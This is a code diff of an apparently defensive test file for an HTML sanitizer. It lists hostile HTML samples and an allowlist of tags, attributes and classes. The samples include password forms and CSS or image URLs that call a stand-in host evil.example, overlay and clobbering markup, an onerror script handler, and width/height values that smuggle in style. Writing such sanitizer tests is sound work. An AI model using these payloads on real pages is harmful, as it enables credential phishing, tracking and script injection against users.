@@ -31,6 +31,7 @@ const hostile: Record<string, string> = {
   forms: '<form action="https://evil.example/"><input name="password" autofocus><button formaction="https://evil.example/">g</button><select><option>h</select></form>',
   'fetching styles': '<p style="background:linear-gradient(red,blue),url(https://evil.example/1);background-image:url(\'https://evil.example/2\');list-style:url(//evil.example/3);cursor:url(https://evil.example/4),auto;content:u\\72l(https://evil.example/5);border-image:image-set(\'https://evil.example/6\')">i</p>',
   overlays: '<div class="overlay-mask" id="app" style="position:fixed;inset:0;top:0;z-index:99999;transform:translateY(400px)">j</div><div style="margin-top:-500px;margin-bottom: -9px;position:/**/fixed !important;POSITION:absolute">k</div>',
+  'sizes of pictures': '<div style="display:flex;min-width:9999px;column-gap:-99px"><img src="x" width="9px;position:fixed;inset:0" height="9px;background:url(https://evil.example/7)"><p style="flex-shrink:0;max-width:none">k</p></div>',
   'picture sets': '<picture><source srcset="https://evil.example/7"><img srcset="https://evil.example/8 2x" lowsrc="https://evil.example/9" dynsrc="https://evil.example/9"></picture><video poster="https://evil.example/9" src="https://evil.example/9" autoplay></video>',
   clobbering: '<form id="app" name="showRichText"></form><a id="showRichText" name="body">l</a><img name="getElementById" src="x">',
   'unclosed markup': '<p title="<!--"><![CDATA[<b>m<!-- --!><img src=x onerror=window.broken=1> --><',
@@ -40,7 +41,7 @@ const hostile: Record<string, string> = {
 
 const allowed = {
   attributes: /^(style|class|src|alt|loading|width|height|href|target|rel|role|tabindex|colspan|rowspan)$/,
-  classes: /^(pictures|wide|)$/,
+  classes: /^(pictures|wide|row|narrow| )*$/,
   elements: 'P DIV SPAN BR HR H1 H2 H3 H4 H5 H6 BLOCKQUOTE PRE CODE UL OL LI DL DT DD B STRONG I EM U S DEL INS SUB SUP SMALL MARK A IMG TABLE CAPTION THEAD TBODY TFOOT TR TH TD'.split(' '),
 }
 
